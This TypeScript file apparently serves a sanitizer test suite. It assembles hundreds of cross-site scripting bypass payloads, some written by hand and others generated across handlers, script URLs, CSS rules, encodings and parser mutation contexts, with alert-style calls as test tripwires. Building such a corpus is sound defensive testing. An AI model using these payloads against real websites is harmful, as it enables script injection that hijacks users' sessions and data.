// Our own attack vectors: the classic ways of getting a script, a handler or a script address through
// service HTML, written out by hand and then varied along the axes filters get wrong (separators, quoting,
// case, encodings, carriers, parser contexts). The larger third-party corpus runs beside them where the
// workspace provides it.

/** written out by hand: each one a known way through a filter */
const CLASSIC: readonly string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//x.test/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<img src=x onerror=alert(1)>',
  '<img src=x onerror="alert(1)"//',
  '<IMG """><SCRIPT>alert(1)</SCRIPT>">',
  '<img src="javascript:alert(1)">',
  '<img src=`javascript:alert(1)`>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">x</div>',
  '<p style="background:url(javascript:alert(1))">x</p>',
  '<div style="width:expression(alert(1))">x</div>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><button>x</button></form>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<video poster="javascript:alert(1)" src=x onerror=alert(1)></video>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel="stylesheet" href="javascript:alert(1)">',
  '<style>@import "javascript:alert(1)";</style>',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '"><img src=x onerror=alert(1)>',
  '<scr\0ipt>alert(1)</scr\0ipt>',
  '<<script>alert(1);//<</script>',
  '<script>alert(1)</script',
  '<script/xss src="//x.invalid/x.js"></script>',
  '<script\n>alert(1)</script\n>',
  '<script src=data:,alert(1)></script>',
  '<img src=x:alert(alt) onerror=eval(src) alt=1>',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=# onmouseover="alert(1)">',
  '<img src=x onerror=&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;>',
  '<img src=x onerror=\\u0061lert(1)>',
  '<img src=x onerror=top[`al`+`ert`](1)>',
  '<img src="x" onerror="eval(atob(\'YWxlcnQoMSk=\'))">',
  '<a href="https://ok.test/" href="javascript:alert(1)">x</a>',
  '<img src=x onerror=alert(1) onerror=alert(2)>',
  '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName=href to="javascript:alert(1)"/><a><text>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22><image href=1 onerror=alert(1) /></svg>#x"></use></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<math><a xlink:href="javascript:alert(1)">x</a></math>',
  '<isindex action="javascript:alert(1)" type=submit>',
  '<object type="text/x-scriptlet" data="//x.invalid/x.sct"></object>',
  '<applet code="javascript:alert(1)"></applet>',
  '<frameset onload=alert(1)>',
  '<xss id=x tabindex=1 onfocus=alert(1)></xss>',
  '<keygen autofocus onfocus=alert(1)>',
  '<div draggable=true ondragstart=alert(1)>x</div>',
  '<video><track default src="javascript:alert(1)"></video>',
  '<img src=x onerror="window.open(\'javascript:alert(1)\')">',
  '<a href="#" onclick="location=\'javascript:alert(1)\'">x</a>',
  '&lt;script&gt;alert(1)&lt;/script&gt;',
  '&amp;lt;img src=x onerror=alert(1)&amp;gt;',
  '%3Cscript%3Ealert(1)%3C/script%3E',
  '+ADw-script+AD4-alert(1)+ADw-/script+AD4-',
  '\uff1cscript\uff1ealert(1)\uff1c/script\uff1e',
  '<img src=x onerror=alert(1)//',
  '<img\x0csrc=x\x0conerror=alert(1)>',
  '<img src=x onerror  =  alert(1)>',
  '<img src=x on\0error=alert(1)>',
  '<a href=javas&#99;ript:alert(1)>x</a>',
  '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>',
  '<a href="\x01javascript:alert(1)">x</a>',
  '<a href="javascript\x3Aalert(1)">x</a>',
  '<a href="j&NewLine;avascript:alert(1)">x</a>',
  '<a href="j&Tab;avascript:alert(1)">x</a>',
  '<p>ok</p><!--><img src=x onerror=alert(1)>-->',
  '<!--[if gte IE 4]><script>alert(1)</script><![endif]-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<?xml version="1.0"?><img src=x onerror=alert(1)>',
  '<a title="x" style="x:expression(alert(1))">x</a>',
  '<div style="background:url(\'javascript:alert(1)\')">x</div>',
  '<div style="-moz-binding:url(//x.invalid/x.xml#xss)">x</div>',
  '<div style="behavior:url(//x.invalid/x.htc)">x</div>',
  '<p style="x:ex/**/pression(alert(1))">x</p>',
  '<p style="background:\\75rl(javascript:alert(1))">x</p>',
];

/** the script a vector runs: each one calls a function the browser test replaces with a tripwire */
const RUN = ['alert(1)', 'confirm(1)', 'prompt(1)', 'print()', 'top.alert(1)'];

// ----- handlers: each tag with the event that fires on it unprompted or on a touch
const HANDLER_CARRIERS: readonly (readonly [string, string, string])[] = [
  ['<img src=x', 'onerror', '>'],
  ['<image src=x', 'onerror', '>'],
  ['<svg', 'onload', '>'],
  ['<body', 'onload', '>'],
  ['<video src=x', 'onerror', '></video>'],
  ['<audio src=x', 'onerror', '></audio>'],
  ['<video><source src=x', 'onerror', '></video>'],
  ['<input autofocus', 'onfocus', '>'],
  ['<select autofocus', 'onfocus', '></select>'],
  ['<textarea autofocus', 'onfocus', '></textarea>'],
  ['<details open', 'ontoggle', '>'],
  ['<marquee', 'onstart', '>x</marquee>'],
  ['<iframe', 'onload', '></iframe>'],
  ['<object data=x', 'onerror', '></object>'],
  ['<style', 'onload', '></style>'],
  ['<a href=#', 'onmouseover', '>x</a>'],
  ['<p', 'onclick', '>x</p>'],
  ['<div tabindex=1 autofocus', 'onfocusin', '>x</div>'],
  ['<span style="animation:x 1s"', 'onanimationstart', '>x</span>'],
  ['<table background=x', 'onerror', '><tr><td>x</td></tr></table>'],
  ['<x-tag tabindex=1 autofocus', 'onfocus', '>x</x-tag>'],
  ['<svg><animate attributeName=x dur=1s', 'onbegin', '></svg>'],
];
/** what may stand between the tag name or the last attribute and the handler */
const SEPARATORS = [' ', '/', '\n', '\t', '\x0c', '\r', ' /x/ ', '"'];
const QUOTES: readonly ((run: string) => string)[] = [
  (r) => r,
  (r) => `"${r}"`,
  (r) => `'${r}'`,
  (r) => `"javascript:${r}"`,
  (r) => [...r].map((c) => `&#${c.charCodeAt(0)};`).join(''),
  (r) => `"${r.replace('(', '&lpar;').replace(')', '&rpar;')}"`,
];
const CASES: readonly ((name: string) => string)[] = [
  (n) => n.toUpperCase(),
  (n) => [...n].map((c, i) => (i % 2 ? c.toUpperCase() : c)).join(''),
];

function handlerVectors(): string[] {
  const out: string[] = [];
  HANDLER_CARRIERS.forEach(([open, event, close], t) => {
    const run = RUN[t % RUN.length];
    SEPARATORS.forEach((sep, i) => out.push(`${open}${sep}${event}=${QUOTES[i % QUOTES.length](run)}${close}`));
    QUOTES.forEach((q) => out.push(`${open} ${event}=${q(run)}${close}`));
    CASES.forEach((c) => out.push(`${c(open)} ${c(event)}=${run}${close}`));
  });
  return out;
}

// ----- script addresses: each way of spelling a script or HTML document address, in each attribute that takes one
const ADDRESSES: readonly string[] = [
  'javascript:alert(1)',
  'JAVASCRIPT:alert(1)',
  'JaVaScRiPt:alert(1)',
  ' javascript:alert(1)',
  '\x01javascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'java\rscript:alert(1)',
  'java&#x09;script:alert(1)',
  'java&#10;script:alert(1)',
  'java&#x0D;script:alert(1)',
  [...'javascript:'].map((c) => `&#${c.charCodeAt(0)};`).join('') + 'alert(1)',
  [...'javascript:'].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('') + 'alert(1)',
  [...'javascript:'].map((c) => `&#${String(c.charCodeAt(0)).padStart(7, '0')}`).join('') + 'alert(1)',
  'javascript&colon;alert(1)',
  'javascript&#58;alert(1)',
  'javascript:alert&lpar;1&rpar;',
  'javascript://%0aalert(1)',
  'vbscript:msgbox(1)',
  'livescript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'DATA:TEXT/HTML,<script>alert(1)</script>',
  ' data:text/html;charset=utf-8,<script>alert(1)</script>',
  'data:application/xhtml+xml,<x:script xmlns:x="http://www.w3.org/1999/xhtml">alert(1)</x:script>',
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
  'data:text/javascript,alert(1)',
];
const ADDRESS_CARRIERS: readonly ((u: string) => string)[] = [
  (u) => `<a href="${u}">x</a>`,
  (u) => `<a href=${u.replace(/[\s>]/g, '')}>x</a>`,
  (u) => `<img src="${u}">`,
  (u) => `<img srcset="${u} 1x">`,
  (u) => `<video poster="${u}" src="${u}"></video>`,
  (u) => `<video><source src="${u}"></video>`,
  (u) => `<iframe src="${u}"></iframe>`,
  (u) => `<embed src="${u}">`,
  (u) => `<object data="${u}"></object>`,
  (u) => `<form action="${u}"><input type=submit></form>`,
  (u) => `<button formaction="${u}">x</button>`,
  (u) => `<table background="${u}"><tr><td>x</td></tr></table>`,
  (u) => `<svg><a xlink:href="${u}"><text x=20 y=20>x</text></a></svg>`,
  (u) => `<math><maction actiontype=statusline xlink:href="${u}">x</maction></math>`,
  (u) => `<base href="${u}"><a href=x>x</a>`,
  (u) => `<link rel=stylesheet href="${u}">`,
  (u) => `<meta http-equiv=refresh content="0;url=${u}">`,
  (u) => `<map name=m><area shape=rect coords=0,0,9,9 href="${u}"></map><img usemap=#m src=x>`,
  (u) => `<p style="background-image:url('${u}')">x</p>`,
  (u) => `<blockquote cite="${u}">x</blockquote>`,
];

function addressVectors(): string[] {
  const out: string[] = [];
  ADDRESS_CARRIERS.forEach((carrier) => ADDRESSES.forEach((u) => out.push(carrier(u))));
  return out;
}

// ----- styles: script through CSS, on an inline style and in a style sheet
const STYLE_RULES = [
  'background:url(javascript:alert(1))',
  'background-image:url("javascript:alert(1)")',
  'list-style-image:url(javascript:alert(1))',
  'width:expression(alert(1))',
  'x:ex/**/pression(alert(1))',
  'x:\\65xpression(alert(1))',
  'background:\\75rl(javascript:alert(1))',
  'background:url(&#1;javascript:alert(1))',
  'behavior:url(//x.invalid/x.htc)',
  '-moz-binding:url(//x.invalid/x.xml#xss)',
  'content:url(data:text/html,<script>alert(1)</script>)',
];
const STYLE_CARRIERS: readonly ((rule: string) => string)[] = [
  (r) => `<p style="${r}">x</p>`,
  (r) => `<div style='${r}'>x</div>`,
  (r) => `<img src=x style="${r}">`,
  (r) => `<table style="${r}"><tr><td>x</td></tr></table>`,
  (r) => `<style>p{${r}}</style><p>x</p>`,
  (r) => `<STYLE>@import url(javascript:alert(1));p{${r}}</STYLE>`,
];

function styleVectors(): string[] {
  return STYLE_CARRIERS.flatMap((carrier) => STYLE_RULES.map((r) => carrier(r)));
}

// ----- parser contexts: a payload inside markup that parses differently the second time (mutation) or in
// another namespace, so a cleaner that reads it one way and the page another lets it through
const INNER = ['<img src=x onerror=alert(1)>', '<script>alert(1)</script>', '<svg onload=alert(1)>'];
const CONTEXTS: readonly ((inner: string) => string)[] = [
  (i) => `<noscript>${i}</noscript>`,
  (i) => `<noscript><p title="</noscript>${i}">`,
  (i) => `<template>${i}</template>`,
  (i) => `<textarea>${i}</textarea>`,
  (i) => `<textarea><p title="</textarea>${i}">`,
  (i) => `<title>${i}</title>`,
  (i) => `<title><a title="</title>${i}">`,
  (i) => `<xmp>${i}</xmp>`,
  (i) => `<xmp><p title="</xmp>${i}">`,
  (i) => `<noembed><p title="</noembed>${i}">`,
  (i) => `<noframes><p title="</noframes>${i}">`,
  (i) => `<iframe><p title="</iframe>${i}">`,
  (i) => `<style><p title="</style>${i}">`,
  (i) => `<svg>${i}</svg>`,
  (i) => `<svg><style>${i}</style></svg>`,
  (i) => `<svg></p><style><a id="</style>${i}">`,
  (i) => `<math><mtext><table><mglyph><style>${i}`,
  (i) => `<math><mi><table><mglyph><svg><mtext><style>${i}`,
  (i) => `<form><math><mtext></form><form><mglyph><style></math>${i}`,
  (i) => `<svg><desc><table><tr><td><style>${i}`,
  (i) => `<table><td>${i}</td></table>`,
  (i) => `<table><caption><svg><style>${i}`,
  (i) => `<select><template>${i}</template></select>`,
  (i) => `<a title="x">${i}</a>`,
  (i) => `<p title="&quot;&gt;${i.replace(/</g, '&lt;')}">x</p>`,
  (i) => `<!-- ${i} -->`,
  (i) => `<!--${i}-->`,
  (i) => `<![CDATA[${i}]]>`,
  (i) => `<svg><![CDATA[><image xlink:href="]]>${i}"></svg>`,
  (i) => `<div id="1"><form id="foobar"></form><button form="foobar" formaction="javascript:alert(1)">x</button>${i}</div>`,
  (i) => `<p>${i.replace('<', '<\n')}</p>`,
  (i) => `"><${i.slice(1)}`,
  (i) => `'>${i}`,
  (i) => `</p>${i}<p>`,
  (i) => `<b><i><u>${i}</u></i></b>`,
];

function contextVectors(): string[] {
  return CONTEXTS.flatMap((context) => INNER.map((i) => context(i)));
}

/** every vector of ours, each once */
export const OWN_VECTORS: readonly string[] = [
  ...new Set([...CLASSIC, ...handlerVectors(), ...addressVectors(), ...styleVectors(), ...contextVectors()]),
];
